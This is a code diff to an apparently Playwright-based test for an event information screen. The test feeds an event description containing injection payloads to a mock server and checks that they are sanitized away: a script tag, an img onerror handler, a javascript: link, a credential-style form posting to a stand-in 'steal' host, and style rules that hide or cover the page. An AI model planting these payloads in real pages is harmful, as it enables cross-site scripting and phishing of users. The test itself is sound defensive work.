@@ -149,7 +149,9 @@ describe('the event information screen', () => {
       const changed =
         '<b>Vet</b> en <i>schuin</i>  <a href="https://demo-fietstocht.example.org/info">Info</a>' +
         '<script>window.ran = "script"</script><img src="x" onerror="window.ran = \'handler\'">' +
-        '<a class="sneaky" href="javascript:window.ran = \'link\'">Klik</a>';
+        '<a class="sneaky" href="javascript:window.ran = \'link\'">Klik</a>' +
+        '<form action="https://elsewhere.example/steal"><input name="code"><button>Verstuur</button></form>' +
+        '<style>body { display: none }</style><p style="position: fixed; inset: 0">Bedekt</p>';
       const document = object(suite.server.document('Convention'));
       suite.server.setDocument('Convention', { ...document, Object: { Convention: { ...convention, description: changed } } });
 
@@ -163,8 +165,12 @@ describe('the event information screen', () => {
       expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
       expect(await description.locator('script').count()).toBe(0);
       expect(await description.locator('img[onerror]').count()).toBe(0);
-      expect(await description.locator('a.sneaky').getAttribute('href')).toBeNull();
-      await description.locator('a.sneaky').click();
+      // Server markup keeps no forms, inputs, styles or classes that could pass for the app's own.
+      expect(await description.locator('form, input, button, style, [style], [class]').count()).toBe(0);
+      expect(await description.locator('p', { hasText: 'Bedekt' }).count()).toBe(1);
+      const sneaky = description.locator('a', { hasText: 'Klik' });
+      expect(await sneaky.getAttribute('href')).toBeNull();
+      await sneaky.click();
       expect(await page.evaluate(() => (window as { ran?: string }).ran)).toBeUndefined();
     } finally {
       suite.server.setDocument('Convention', { Object: { Convention: convention } });
